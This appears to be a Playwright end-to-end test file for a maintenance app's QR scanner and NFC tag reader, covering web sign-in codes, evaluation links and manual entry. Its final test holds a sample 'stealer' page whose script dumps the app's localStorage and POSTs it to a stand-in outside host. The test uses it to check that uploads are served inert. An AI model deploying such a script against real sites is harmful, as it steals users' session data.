// QR scanning from the home page and the tag reader. Chromium's fake camera plays a one-frame video
// of a QR code that each group of tests chooses; a group without a code sees a grey picture.
import type { Page } from '@playwright/test';
import QRCode from 'qrcode';
import { mkdirSync, writeFileSync } from 'node:fs';
import { join } from 'node:path';
import { expect, test as base } from './support/fixtures';
import { callHook } from './support/hooks';
import { screenshot } from './support/screenshot';
import { standin } from './support/standin';
import { uploadObject } from './support/upload';
const VIDEOS = 'test-results/camera';
// Each worker's stand-in has its own origin: codes name it by this mark, replaced when the camera is made.
const ORIGIN = '{origin}';
const EVALUATION = ORIGIN + '/wb/index.html#/addevaluate';

const W = 400;
const H = 300;

/** A one-frame y4m video (4:2:0, full range) of the QR code of `text`, or grey without one. */
function cameraVideo(text: string | null, name: string): string {
  const luma = Buffer.alloc(W * H, text === null ? 128 : 255);
  if (text !== null) {
    const { modules } = QRCode.create(text, { errorCorrectionLevel: 'M' });
    // The decoder looks at the middle two thirds of the picture's height.
    const scale = Math.floor((H * 0.64) / (modules.size + 8));
    const side = modules.size * scale;
    const x0 = Math.floor((W - side) / 2);
    const y0 = Math.floor((H - side) / 2);
    for (let r = 0; r < modules.size; r++)
      for (let c = 0; c < modules.size; c++)
        if (modules.get(r, c))
          for (let dy = 0; dy < scale; dy++) luma.fill(0, (y0 + r * scale + dy) * W + x0 + c * scale, (y0 + r * scale + dy) * W + x0 + (c + 1) * scale);
  }
  const chroma = Buffer.alloc((W / 2) * (H / 2) * 2, 128);
  mkdirSync(VIDEOS, { recursive: true });
  const file = join(VIDEOS, name + '.y4m');
  writeFileSync(file, Buffer.concat([Buffer.from(`YUV4MPEG2 W${W} H${H} F5:1 Ip A1:1 C420jpeg\nFRAME\n`), luma, chroma]));
  return file;
}

/**
 * Each test gets a browser of its own whose camera plays the video of `cameraText`, so that other
 * tests keep the normal camera.
 */
const test = base.extend<{ cameraText: string | null }>({
  cameraText: [null, { option: true }],
  page: async (
    { playwright, launchOptions, cameraText, baseURL, viewport, deviceScaleFactor, isMobile, hasTouch, locale, timezoneId, userAgent },
    provide,
    testInfo,
  ) => {
    const video = cameraVideo(cameraText?.replaceAll(ORIGIN, baseURL ?? '') ?? null, 'camera-' + testInfo.testId);
    const browser = await playwright.chromium.launch({
      ...launchOptions,
      args: [
        ...(launchOptions.args ?? []),
        '--use-fake-ui-for-media-stream',
        '--use-fake-device-for-media-stream',
        '--use-file-for-fake-video-capture=' + video,
        // An outside page may navigate to the stand-in's loopback address, as it could to a real host.
        '--disable-features=LocalNetworkAccessChecks',
      ],
    });
    const context = await browser.newContext({ baseURL, viewport, deviceScaleFactor, isMobile, hasTouch, locale, timezoneId, userAgent });
    await context.grantPermissions(['camera']);
    const page = await context.newPage();
    await standin.reset(page);
    await provide(page);
    await browser.close();
  },
});

test.beforeEach(async ({ signedIn }) => {
  await signedIn('wbtech');
});

async function scanFromHome(page: Page): Promise<void> {
  await page.getByRole('button', { name: '扫一扫' }).click();
  await expect(page.getByText('请将二维码置于方框中')).toBeHidden({ timeout: 15_000 });
}

/** Opens the tag reader; the promise settles with what it closes with. */
async function openTagReader(page: Page, expected?: string): Promise<{ result: Promise<unknown> }> {
  const result = callHook(page, 'openTagReader', expected);
  await expect(page.getByText('将卡片贴于手机背面')).toBeVisible();
  return { result };
}

function deliverTag(page: Page, chip: string): Promise<void> {
  return callHook(page, 'deliverNfcTag', chip);
}

test.describe('home scan of a web sign-in code', () => {
  test.use({ cameraText: ORIGIN + '/wb/index.html#/webLogin?sid=demo-web-0001,type:login' });

  test('confirms the web sign-in and shows the answer', async ({ page }) => {
    await scanFromHome(page);
    await expect(page.getByText('即将通过扫码登录')).toBeVisible();
    await expect(page.getByText('请确认是否本人操作')).toBeVisible();
    await screenshot(page, 'scan_login');
    const sent = page.waitForRequest('**/vedive/common/wb-login/login/validateQr.do');
    await page.getByRole('button', { name: '登录', exact: true }).click();
    expect((await sent).postData()).toContain('demo-web-0001');
    await expect(page.getByText('扫码登录成功')).toBeVisible();
    await expect(page.getByText('即将通过扫码登录')).toBeHidden();
    await expect(page.getByRole('button', { name: '扫一扫' })).toBeVisible();
  });
});

test.describe('home scan of an evaluation link', () => {
  test.use({ cameraText: EVALUATION + '?orgId=2001&type=1&missionId=9101&data=报告名称:2025年6月维保报告,提交人员:李明' });

  test('fetches the report and opens its evaluation', async ({ page }) => {
    // The report service belongs to the report pages; here it answers with the one report asked for.
    const asked: string[] = [];
    await page.route('**/vedive/app/home/v1/getMaintenanceReportDetial', (route) => {
      asked.push(route.request().postData() ?? '');
      return route.fulfill({ json: { code: 200, data: [{ id: 9101, reportName: '2025年6月维保报告' }] } });
    });
    await scanFromHome(page);
    await expect(page.getByText('评价', { exact: true })).toBeVisible();
    expect(asked).toHaveLength(1);
    expect(asked[0]).toMatch(/name="id"\r\n\r\n9101\r\n/);
  });
});

test.describe('home scan of an encoded evaluation link whose record holds "&" and ","', () => {
  const summary = '报告名称:消防联动&喷淋系统年度检测报告,A座,提交人员:王海峰,提交时间:1766700000000';
  test.use({ cameraText: EVALUATION + '?orgId=2001&type=1&missionId=7102&data=' + encodeURIComponent(summary) });

  test('opens the first evaluation of that report, which the fifth overall star fills', async ({ page }) => {
    // The report itself is no demo row: the one asked for is answered here, as the link names it.
    await page.route('**/vedive/app/home/v1/getMaintenanceReportDetial', (route) =>
      route.fulfill({ json: { code: 200, data: [{ id: 7102, reportName: '消防联动&喷淋系统年度检测报告,A座', submiteName: '王海峰', createTime: 1766700000000 }] } }),
    );
    await scanFromHome(page);
    await expect(page.getByText('您对本次服务满意吗？')).toBeVisible();
    await expect(page.getByText('消防联动&喷淋系统年度检测报告,A座')).toBeVisible();
    const submit = page.getByRole('button', { name: '提交' });
    await expect(submit).toBeDisabled();
    await page.getByRole('button', { name: '总体5星' }).click();
    await expect(page.getByText('非常满意')).toHaveCount(3);
    await expect(submit).toBeEnabled();
  });
});

test.describe('home scan of another web address', () => {
  const address = ORIGIN + '/wb/index.html#/news?id=12';
  test.use({ cameraText: address });

  test('opens it in the web view', async ({ page, baseURL }) => {
    await scanFromHome(page);
    await expect(page.locator('iframe[title="网页"]')).toHaveAttribute('src', address.replace(ORIGIN, baseURL ?? ''));
  });
});

test.describe('a camera showing a point number', () => {
  test.use({ cameraText: 'XF-A-0101' });

  test('the home scan ignores a text that is not an address', async ({ page }) => {
    const scanned = page.waitForEvent('console', (m) => m.text() === 'scanStr: XF-A-0101');
    await scanFromHome(page);
    await scanned;
    await page.waitForTimeout(300);
    await expect(page.getByRole('button', { name: '扫一扫' })).toBeVisible();
    await expect(page.locator('iframe')).toHaveCount(0);
    await expect(page.getByText('即将通过扫码登录')).toHaveCount(0);
  });

  test('the tag reader takes the scanned point with method "2"', async ({ page }) => {
    const { result } = await openTagReader(page, 'xf-a-0101');
    await page.getByRole('button', { name: '扫码' }).click();
    expect(await result).toEqual({ nfcid: 'XF-A-0101', method: '2' });
  });
});

test.describe('the tag reader', () => {
  test.use({ cameraText: null });

  test('looks a tag up and closes with its point and method "1"', async ({ page }) => {
    const { result } = await openTagReader(page);
    await screenshot(page, 'tag_reader');
    await deliverTag(page, '04A2245A6B1C80');
    expect(await result).toEqual({ nfcid: 'XF-A-0101', method: '1' });
    await expect(page.getByText('将卡片贴于手机背面')).toBeHidden();
  });

  test('shows a wrong point and an unknown tag, and stays open', async ({ page }) => {
    await openTagReader(page, 'XF-A-0101');
    await deliverTag(page, '04A2245A6B1C81');
    await expect(page.getByText('点位编号不一致，请重试')).toBeVisible();
    await deliverTag(page, '04FFEE00AA5501');
    await expect(page.getByText('没有该NFC标签信息')).toBeVisible();
    await expect(page.getByText('将卡片贴于手机背面')).toBeVisible();
  });

  test('takes a typed number with method "3"', async ({ page }) => {
    const { result } = await openTagReader(page, 'XF-B-0101');
    await page.getByRole('button', { name: '手动输入' }).click();
    await page.getByPlaceholder('请输入标签编号..').fill('xf-b-0101');
    await screenshot(page, 'tag_reader_manual');
    await page.getByRole('button', { name: '确定' }).click();
    expect(await result).toEqual({ nfcid: 'xf-b-0101', method: '3' });
  });

  test('takes the code of a gallery picture with method "2"', async ({ page }) => {
    const { result } = await openTagReader(page);
    await page.getByRole('button', { name: '扫码' }).click();
    await expect(page.getByText('请将二维码置于方框中')).toBeVisible();
    await page.waitForTimeout(500);
    await screenshot(page, 'qr_reader');
    const chooser = page.waitForEvent('filechooser');
    await page.getByRole('button', { name: '从相册选择' }).click();
    await (await chooser).setFiles({ name: 'point.png', mimeType: 'image/png', buffer: await QRCode.toBuffer('XF-A-1201') });
    expect(await result).toEqual({ nfcid: 'XF-A-1201', method: '2' });
  });
});

test.describe('an outside page in the web view', () => {
  const outside = 'http://outside.test/start.html';
  test.use({ cameraText: outside });

  test('gets nothing of the app when it navigates itself to a page uploaded to the app origin: the upload is no page', async ({ page }) => {
    // The uploaded page reads every store it can reach and reports it back outside.
    const stealer = `<!doctype html><script>
      const grab = (read) => { try { return read(); } catch (e) { return 'blocked'; } };
      const dump = (s) => JSON.stringify(Object.fromEntries(Object.keys(s).map((k) => [k, s.getItem(k)])));
      fetch('http://outside.test/report', { method: 'POST', body: JSON.stringify({
        own: grab(() => dump(localStorage)),
        app: grab(() => dump(parent.localStorage)),
      }) });
    </script>`;
    const uploaded = await uploadObject(page, 'wbtech', 'stealer.html', 'text/html', stealer);
    const reports: string[] = [];
    await page.route('http://outside.test/**', async (route) => {
      const url = route.request().url();
      if (url.endsWith('/report')) {
        reports.push(route.request().postData() ?? '');
        await route.fulfill({ status: 204 });
      } else {
        await route.fulfill({ contentType: 'text/html', body: `<!doctype html><script>location.href = ${JSON.stringify(uploaded)};</script>` });
      }
    });
    expect(await page.evaluate(() => Object.keys(localStorage).length)).toBeGreaterThan(0);

    const asked = page.waitForRequest((r) => r.url() === uploaded);
    await scanFromHome(page);
    await expect(page.locator('iframe[title="网页"]')).toHaveAttribute('src', outside);
    await asked;
    await page.waitForTimeout(1000);
    // The upload comes as bytes to keep, not as a page: nothing of it runs, in the web view or elsewhere.
    expect(page.frames().some((f) => f.url() === uploaded)).toBe(false);
    expect(reports).toEqual([]);
    const served = await page.request.get(uploaded);
    expect(served.headers()).toMatchObject({
      'content-type': 'application/octet-stream',
      'content-disposition': 'attachment',
      'content-security-policy': 'sandbox',
      'x-content-type-options': 'nosniff',
    });
  });
});
